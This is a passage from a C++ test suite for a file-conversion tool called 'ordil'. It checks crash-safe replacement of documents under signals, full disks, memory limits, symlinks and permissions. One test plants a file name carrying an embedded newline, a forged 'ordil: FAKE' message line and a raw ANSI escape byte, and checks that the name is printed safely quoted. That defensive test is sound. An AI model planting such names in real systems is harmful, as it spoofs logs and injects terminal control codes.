      EXPECT_EQ(r.signal, number);
      // SIGKILL gives the program no chance to clean up, so one hidden file may remain. It is
      // removed so the next try starts clean. After SIGTERM or SIGINT, none may remain.
      if (plan.signal == testing::Signal::kKill) {
        // Nothing can clean up after SIGKILL: at most the one hidden file.
        const std::vector<std::string> left = hidden();
        EXPECT_LE(left.size(), 1u);
        for (const std::string& name : left) fs::remove(dir_.path() / name);
      } else {
        EXPECT_EQ(hidden(), std::vector<std::string>{});
      }
    }
    EXPECT_GT(interrupted, 0) << "every run finished before its signal";
  }
  // After every plan, only the cache and its document stand in the folder.
  EXPECT_EQ(entries(), (std::vector<std::string>{"678.ashx", "678.xml"}));
}

TEST_F(Replacing, WriteFailingPartWayKeepsTheOldDocument) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no file size limit here";
  prepare(30000);  // large enough to be converted on two threads
  // Failing early, in the middle and late, in either thread's part.
  for (const size_t eighths : {1u, 3u, 4u, 5u, 7u}) {
    SCOPED_TRACE(std::to_string(eighths) + "/8 of the document");
    testing::ProcessOptions options;
    // The limit is the document's size in eighths. For a document of about 4 MB, one eighth is
    // about 500 KB. Writing fails there with "File too large", and the old document must survive
    // untouched.
    options.fileSizeLimit = newDocument_.size() / 8 * eighths;
    const testing::ProcessResult r = testing::runProcess({ordilExe(), input_, "678"}, options);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "ordil: " + dir_.file("678.xml") + ": write failed: File too large\n");
    EXPECT_TRUE(documentIsOld());
    EXPECT_EQ(entries(), (std::vector<std::string>{"678.ashx", "678.xml"}));
  }
}

TEST_F(Replacing, FullDiskKeepsTheOldDocument) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no tmpfs here";
  prepare(30000);  // a document of about 4 MB
  const std::string disk = dir_.file("disk");
  fs::create_directory(disk);
  // Mounting tmpfs needs root, so without it the test is skipped.
  if (testing::runProcess({"/bin/mount", "-t", "tmpfs", "-o", "size=1m", "tmpfs", disk}).status !=
      0) {
    GTEST_SKIP() << "cannot mount a small file system here (needs root)";
  }
  // The destructor unmounts even when an ASSERT ends the test early.
  struct Unmount {
    std::string disk;
    ~Unmount() { testing::runProcess({"/bin/umount", disk}); }
  } unmount{disk};
  fs::create_symlink(input_, disk + "/678.ashx");  // the input does not fit there
  writeFile(disk + "/678.xml", oldDocument_);
  // The 1 MiB file system cannot hold the roughly 4 MB document. The old document and the link
  // must be all that is left.
  const testing::ProcessResult r = testing::runProcess({ordilExe(), disk + "/678.ashx", "678"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + disk + "/678.xml: write failed: No space left on device\n");
  EXPECT_EQ(readFile(disk + "/678.xml"), oldDocument_);
  // The link to the input and the old document, nothing else.
  EXPECT_EQ(std::distance(fs::directory_iterator(disk), fs::directory_iterator()), 2);
}

TEST_F(Replacing, AddressSpaceLimitsNeverEndTheRunBySignal) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no address-space limit here";
  if (kSanitized) GTEST_SKIP() << "the sanitizers need more address space than any limit here";
  prepare(30000);
  for (const uint64_t mib : {4u, 6u, 8u, 10u, 12u, 16u, 24u, 32u, 48u, 64u}) {
    SCOPED_TRACE(std::to_string(mib) + " MiB");
    restoreOld();
    testing::ProcessOptions options;
    // mib << 20 turns MiB into bytes: 4 gives 4194304.
    options.addressSpaceLimit = mib << 20;
    const testing::ProcessResult r = testing::runProcess({ordilExe(), input_, "678"}, options);
    EXPECT_EQ(r.signal, 0);
    // Each limit either lets the whole new document through or ends with "not enough memory", exit
    // 1 and the old document intact. It never ends with a signal.
    if (r.status == 0) {
      EXPECT_EQ(readFile(dir_.file("678.xml")), newDocument_);
    } else {
      EXPECT_EQ(r.status, 1);
      EXPECT_EQ(r.err, "ordil: " + input_ + ": not enough memory\n");
      EXPECT_TRUE(documentIsOld());
    }
    EXPECT_EQ(entries(), (std::vector<std::string>{"678.ashx", "678.xml"}));
  }
}

TEST_F(Batch, KilledBatchLeavesEachDocumentOldOrWholeAndUpdateMendsIt) {
  if (!testing::canSendSignals()) GTEST_SKIP() << "no signals to send here";
  // More files than three groups of documents made durable together.
  constexpr size_t kFiles = 900;
  fs::create_directory(dir_.file("k"));
  std::vector<std::string> caches, documents;
  for (size_t i = 0; i < kFiles; ++i) {
    const std::string name = "k/" + std::to_string(i);
    caches.push_back(cache(name + ".ashx"));
    documents.push_back(documentFor(name + ".ashx", std::to_string(i)));
  }
  // Old documents, older than their caches, and nothing hidden.
  const auto restoreOld = [&] {
    for (const auto& entry : fs::directory_iterator(dir_.file("k"))) {
      if (entry.path().filename().string()[0] == '.') fs::remove(entry.path());
    }
    const auto old = fs::last_write_time(caches[0]) - std::chrono::hours(1);
    for (size_t i = 0; i < kFiles; ++i) {
      const std::string name = "k/" + std::to_string(i) + ".xml";
      write(name, "old");
      fs::last_write_time(dir_.file(name), old);
    }
  };
  const std::vector<std::string> batch = {ordilExe(), "--batch", "-v", "-j", "2", dir_.file("k")};
  // How long a whole run takes, the shortest of three, so that the kills
  // can be spread over it.
  auto whole = std::chrono::steady_clock::duration::max();
  for (int i = 0; i < 3; ++i) {
    restoreOld();
    const auto start = std::chrono::steady_clock::now();
    ASSERT_EQ(testing::runProcess(batch).status, 0);
    whole = std::min(whole, std::chrono::steady_clock::now() - start);
  }
  // Killed outright, and interrupted: SIGTERM removes every hidden file.
  constexpr int kTries = 8;
  int killed = 0;
  // A busy machine may have made the timed runs slow: when every run
  // finished before its signal, the tries are made again with shorter waits.
  auto spread = whole;
  for (int round = 0; round < 4 && killed == 0; ++round, spread /= 4)
  for (int t = 0; t < 2 * kTries; ++t) {
    // The first eight tries use SIGKILL and the next eight SIGTERM.
    const bool kill = t < kTries;
    SCOPED_TRACE((kill ? "SIGKILL, try " : "SIGTERM, try ") + std::to_string(t % kTries));
    restoreOld();
    testing::Process run(batch);
    ASSERT_TRUE(run.started());
    // The t-th try of a kind waits (t % 8 + 1)/9 of the spread, so the signals fall across the
    // run.
    std::this_thread::sleep_for(spread * (t % kTries + 1) / (kTries + 1));
    run.sendSignal(kill ? testing::Signal::kKill : testing::Signal::kTerminate);
    const testing::ProcessResult r = run.wait();
    if (r.signal != 0) ++killed;
    // Each document old or whole; beside them at most the hidden files of
    // a group being put in place, of the next one, and of each job.
    size_t renamed = 0;
    for (size_t i = 0; i < kFiles; ++i) {
      const std::string got = read("k/" + std::to_string(i) + ".xml");
      if (got != "old") {
        // A document other than "old" must be the whole new one.
        ASSERT_EQ(got, documents[i]) << i;
        ++renamed;
      }
    }
    std::vector<std::string> hidden = entries("k");
    std::erase_if(hidden, [](const std::string& n) { return n[0] != '.'; });
    // After SIGKILL, at most 2 × 256 + 2 hidden files may remain: two groups and one per job, with
    // -j 2. After SIGTERM, none may remain.
    EXPECT_LE(hidden.size(), kill ? 2 * 256u + 2u : 0u);
    if (!kill && r.signal != 0) {
      // Interrupted, it still reports each document it put in place.
      size_t reported = 0;
      // Every document renamed into place was reported by a verbose line before the run ended.
      for (size_t at = 0; (at = r.out.find(": 1 comments\n", at)) != std::string::npos; ++at) {
        ++reported;
      }
      EXPECT_EQ(reported, renamed);
      // Of the files listed so far: the walk stopped too. A signal that
      // came before the batch began (a slow start, under the sanitizers)
      // ends it at once, with nothing to report.
      const std::string done = std::to_string(renamed);
      const std::string head = "ordil: interrupted after " + done + " of ";
      const std::string tail = done + " converted, 0 incomplete\n";
      const auto counted = [&](const std::string& err) {
        if (err.size() < head.size() + tail.size() || !err.starts_with(head) ||
            !err.ends_with(tail)) {
          return false;
        }
        const std::string of = err.substr(head.size(), err.size() - head.size() - tail.size());
        // The count is "900 files" if the walk had finished, "N+ files" while it was still going,
        // or "1+ file" in the singular.
        return of == "900 files: " || of.ends_with("+ files: ") || of == "1+ file: ";
      };
      EXPECT_TRUE((renamed == 0 && r.err.empty()) || counted(r.err))
          << r.err;
    }
    // --update converts exactly the files whose documents were not renamed.
    const Outcome update = ordil({"--batch", "-u", "-v", dir_.file("k")});
    // -u converts exactly the files left "old", and the rest are reported up to date.
    EXPECT_EQ(update.status, 0) << update.err;
    size_t upToDate = 0;
    for (size_t at = 0; (at = update.out.find(": up to date\n", at)) != std::string::npos; ++at) {
      ++upToDate;
    }
    EXPECT_EQ(upToDate, renamed);
    for (size_t i = 0; i < kFiles; ++i) {
      ASSERT_EQ(read("k/" + std::to_string(i) + ".xml"), documents[i]) << i;
    }
  }
  EXPECT_GT(killed, 0) << "every run finished before its kill";
}

TEST_F(Batch, WhatConvertsUnderAMemoryLimitDoesNotDependOnJobs) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no address-space limit here";
  if (kSanitized) GTEST_SKIP() << "the sanitizers need more address space than any limit here";
  // Large enough for each to take a second thread and its buffers.
  constexpr unsigned kFiles = 8;
  fs::create_directory(dir_.file("big"));
  const std::string cache = tools::buildCacheFile(tools::randomRecords(20, 40000, tools::RandomMix::kRealistic));
  for (unsigned i = 0; i < kFiles; ++i) write("big/" + std::to_string(i) + ".ashx", cache);
  struct Run {
    testing::ProcessResult result;
    std::vector<std::string> documents;
  };
  // Each run starts without documents and returns what it printed together with the eight
  // documents read back.
  const auto run = [&](uint64_t mib, const char* jobs) {
    for (unsigned i = 0; i < kFiles; ++i) fs::remove(dir_.file("big/" + std::to_string(i) + ".xml"));
    testing::ProcessOptions limited;
    limited.addressSpaceLimit = mib << 20;
    Run r{testing::runProcess({ordilExe(), "--batch", "-v", "-j", jobs, dir_.file("big")}, limited),
          {}};
    for (unsigned i = 0; i < kFiles; ++i) r.documents.push_back(read("big/" + std::to_string(i) + ".xml"));
    return r;
  };
  for (const uint64_t mib : {8u, 12u, 16u, 20u, 24u, 32u, 48u}) {
    // -j 1 sets the reference for each limit. More jobs must give the same status, the same lines
    // and the same documents.
    const Run one = run(mib, "1");
    for (const char* jobs : {"2", "8"}) {
      SCOPED_TRACE(std::to_string(mib) + " MiB, -j " + jobs);
      const Run more = run(mib, jobs);
      EXPECT_EQ(more.result.signal, 0);
      EXPECT_EQ(more.result.status, one.result.status);
      EXPECT_EQ(more.result.out, one.result.out);
      EXPECT_EQ(more.result.err, one.result.err);
      EXPECT_TRUE(more.documents == one.documents);
    }
  }
}

TEST_F(EndToEnd, StandardOutputThatCannotBeWrittenIsReported) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no /dev/full or pipes to close here";
  fs::create_directory(dir_.file("v"));
  // An empty cache file is enough for the batch to print a verbose line.
  write("v/1.ashx", "");  // for the batch's --verbose lines
  testing::ProcessOptions full, closedPipe;
  full.stdoutPath = "/dev/full";
  closedPipe.stdoutClosedPipe = true;
  const struct {
    const char* name;
    testing::ProcessOptions options;
    const char* reason;
  } outputs[] = {{"full disk", full, "No space left on device"},
                 {"closed pipe", closedPipe, "Broken pipe"}};
  for (const auto& output : outputs) {
    // Each command writes to standard output: help, version and the verbose batch lines.
    const std::vector<std::string> commands[] = {
        {ordilExe(), "--help"}, {ordilExe(), "--version"},
        {ordilExe(), "--batch", "--verbose", dir_.file("v")}};
    for (const std::vector<std::string>& command : commands) {
      SCOPED_TRACE(std::string(output.name) + " " + command[1]);
      const testing::ProcessResult r = testing::runProcess(command, output.options);
      EXPECT_EQ(r.signal, 0);
      // A failed write to standard output exits 1 in every case, not 0.
      EXPECT_EQ(r.status, 1);
      // A closed pipe ends the run quietly: its reader has gone.
      EXPECT_EQ(r.err, output.reason == std::string("Broken pipe")
                           ? ""
                           : std::string("ordil: write error: ") + output.reason + "\n");
    }
    SCOPED_TRACE(std::string(output.name) + " -o -");
    const testing::ProcessResult document =
        testing::runProcess({ordilExe(), "-o", "-", dir_.file("v/1.ashx")}, output.options);
    EXPECT_EQ(document.status, 1);
    // A document sent to standard output is reported with the stream's name, unlike plain lines.
    EXPECT_EQ(document.err, output.reason == std::string("Broken pipe")
                                ? ""
                                : "ordil: standard output: write failed: " +
                                      std::string(output.reason) + "\n");
  }
}

TEST_F(EndToEnd, LinkedOutputIsReplacedThroughTheLink) {
  if (platform::kWideFileNames) GTEST_SKIP() << "links are not tested here";
  const std::string input = write("1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  const std::string expected = expectedHead("0") + chat(1, "u", 0, "184", "x") + "</packet>";
  fs::create_directory(dir_.file("real"));
  write("real/target.xml", "old");
  // The runner's own link is written through. The link stays, its target gets the document, and
  // nothing is left beside the target.
  fs::create_symlink("real/target.xml", dir_.file("1.xml"));
  EXPECT_EQ(ordil({input}).status, 0);
  EXPECT_TRUE(fs::is_symlink(dir_.file("1.xml")));
  EXPECT_EQ(readFile(dir_.file("real/target.xml")), expected);
  EXPECT_EQ(std::distance(fs::directory_iterator(dir_.file("real")), fs::directory_iterator()), 1);

  // A link to a file that does not exist yet makes it.
  fs::remove(dir_.file("1.xml"));
  // A link to a file that does not exist yet makes that file.
  fs::create_symlink("real/new.xml", dir_.file("1.xml"));
  EXPECT_EQ(ordil({input}).status, 0);
  EXPECT_TRUE(fs::is_symlink(dir_.file("1.xml")));
  EXPECT_EQ(readFile(dir_.file("real/new.xml")), expected);
}

TEST_F(EndToEnd, LinkInTheDocumentsPlaceIsReplacedOnWindows) {
  if (!platform::kWideFileNames) GTEST_SKIP() << "Windows links";
  const std::string input = write("1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  write("victim", "victim");
  std::error_code error;
  fs::create_symlink("victim", dir_.file("1.xml"), error);
  if (error || !fs::is_symlink(dir_.file("1.xml"))) {
    GTEST_SKIP() << "this system makes no symbolic links (Wine's are checked by the test command)";
  }
  EXPECT_EQ(ordil({input}).status, 0);
  // On Windows, the link in the document's place is replaced by the document, and its target keeps
  // its bytes.
  EXPECT_EQ(readFile(dir_.file("victim")), "victim");
  EXPECT_FALSE(fs::is_symlink(dir_.file("1.xml")));
  EXPECT_EQ(readFile(dir_.file("1.xml")), expectedHead("0") + chat(1, "u", 0, "184", "x") + "</packet>");
}

TEST_F(EndToEnd, DocumentTakesItsCachesPermissions) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no permission bits here";
  using fs::perms;
  const std::string input = write("1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  const struct {
    perms cache;
    bool oldDocument;  // a 0644 document stands in the place
  } cases[] = {
      {perms::owner_read | perms::owner_write, true},
      {perms::owner_read | perms::owner_write, false},
      {perms::owner_read | perms::owner_write | perms::group_read, true},
      {perms::owner_read | perms::group_read | perms::others_read, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(static_cast<int>(c.cache));
    fs::remove(dir_.file("1.xml"));
    if (c.oldDocument) {
      write("1.xml", "old");
      fs::permissions(dir_.file("1.xml"), perms::owner_read | perms::owner_write |
                                              perms::group_read | perms::others_read);
    }
    fs::permissions(input, c.cache);
    for (const char* mode : {"single", "batch"}) {
      SCOPED_TRACE(mode);
      EXPECT_EQ(ordil(mode == std::string("single") ? std::vector<std::string>{input}
                                                    : std::vector<std::string>{"--batch", input})
                    .status,
                0);
      // The document takes exactly the cache's mode, in both modes, whether or not a 0644 document
      // stood there before.
      EXPECT_EQ(fs::status(dir_.file("1.xml")).permissions(), c.cache);
    }
  }
}

TEST_F(EndToEnd, MissingInputLeavesADocumentThatStandsAsItWas) {
  EXPECT_EQ(ordil({dir_.file("keep.ashx")}).status, 1);  // nothing stands: the empty document
  EXPECT_EQ(readFile(dir_.file("keep.xml")), expectedHead("0") + "</packet>");
  write("keep.xml", "prior\n");
  const Outcome r = ordil({dir_.file("keep.ashx")});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("keep.ashx") + ": cannot open: No such file or directory\n");
  // When a document already stands, the failed run leaves it as it was and adds no file beside it.
  EXPECT_EQ(readFile(dir_.file("keep.xml")), "prior\n");
  EXPECT_EQ(entries(), (std::vector<std::string>{"keep.xml"}));
}

TEST_F(EndToEnd, DocumentNeverReplacesACacheFileOfTheRun) {
  const std::string cache = tools::buildCacheFile({{"", "x", 0, "u"}});
  write("x.ashx", cache);
  write("a.ashx.ashx", cache);
  write("a.xml.ashx", cache);
  // -o naming the input itself is refused with exit 1.
  const Outcome own = ordil({"-o", dir_.file("x.ashx"), dir_.file("x.ashx")});
  EXPECT_EQ(own.status, 1);
  EXPECT_EQ(own.err, "ordil: " + dir_.file("x.ashx") +
                         ": not converted: its document would replace the cache file " +
                         dir_.file("x.ashx") + "\n");
  // a.ashx.ashx becomes a.xml.ashx when its first "ashx" is replaced, and that name is another
  // cache of the same run, so it is refused. x.ashx and a.xml.ashx convert as usual.
  const Outcome batch = ordil({"--batch", dir_.path().string()});
  EXPECT_EQ(batch.status, 1);
  EXPECT_EQ(batch.err, "ordil: " + dir_.file("a.ashx.ashx") +
                           ": not converted: its document would replace the cache file " +
                           dir_.file("a.xml.ashx") + "\n");
  for (const char* name : {"x.ashx", "a.ashx.ashx", "a.xml.ashx"}) EXPECT_EQ(readFile(dir_.file(name)), cache);
}

TEST_F(EndToEnd, DescriptorNamesWriteWhereTheShellOpenedThem) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no /dev/stdout here";
  const std::string input = write("1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  const std::string log = write("log.txt", "earlier\n");
  for (const char* name : {"/dev/stdout", "/proc/self/fd/1"}) {
    SCOPED_TRACE(name);
    const testing::ProcessResult r = testing::runProcess(
        {"/bin/sh", "-c", "\"$0\" -o " + std::string(name) + " \"$1\" >>\"$2\"", ordilExe(), input, log});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_TRUE(fs::is_regular_file(log));
  }
  const std::string document = expectedHead("0") + chat(1, "u", 0, "184", "x") + "</packet>";
  // Both documents follow the earlier line, and the log is still a regular file.
  EXPECT_EQ(readFile(log), "earlier\n" + document + document);
  const testing::ProcessResult piped = testing::runProcess({ordilExe(), "-o", "/dev/stdout", input});
  EXPECT_EQ(piped.status, 0) << piped.err;
  // On a pipe, the same name writes the document down the pipe.
  EXPECT_EQ(piped.out, document);
}

TEST_F(EndToEnd, PlantedNamesArePrintedQuoted) {
  if (platform::kWideFileNames) GTEST_SKIP() << "such names are not made here";
  fs::create_directory(dir_.file("n"));
  const std::string name = "a\nordil: FAKE\x1B[31m.ashx";
  write("n/" + name, tools::buildCacheFile({{"", "x", 0, "u"}}) + "\x01");  // cut at the end
  const Outcome r = ordil({"--batch", "-v", dir_.file("n")});
  // The printed name is quoted with shell ANSI-C quoting: the newline and the escape byte appear
  // as \n and \033 inside $'...'.
  const std::string quoted = "'" + dir_.file("n") + "/a'$'\\n''ordil: FAKE'$'\\033''[31m.ashx'";
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, quoted + ": incomplete, 1 comments\n");
  // No raw escape byte reaches standard error.
  EXPECT_EQ(r.err.find('\x1B'), std::string::npos);
  EXPECT_EQ(r.err.substr(0, 7 + quoted.size()), "ordil: " + quoted);
}

TEST_F(EndToEnd, BundledExampleIsTheGeneratorsOutput) {
  const std::string description = std::string(ORDIL_SOURCE_DIR) + "/examples/example.txt";
  const std::string generated = dir_.file("generated.ashx");
  // The generator's "from-text" mode turns the description into a cache file, which must match the
  // bundled example byte for byte.
  const testing::ProcessResult r =
      testing::runProcess({ORDIL_GEN_EXE, "from-text", description, generated});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(readFile(generated), readFile(std::string(ORDIL_SOURCE_DIR) + "/examples/example.ashx"));
}

}  // namespace
}  // namespace ordil
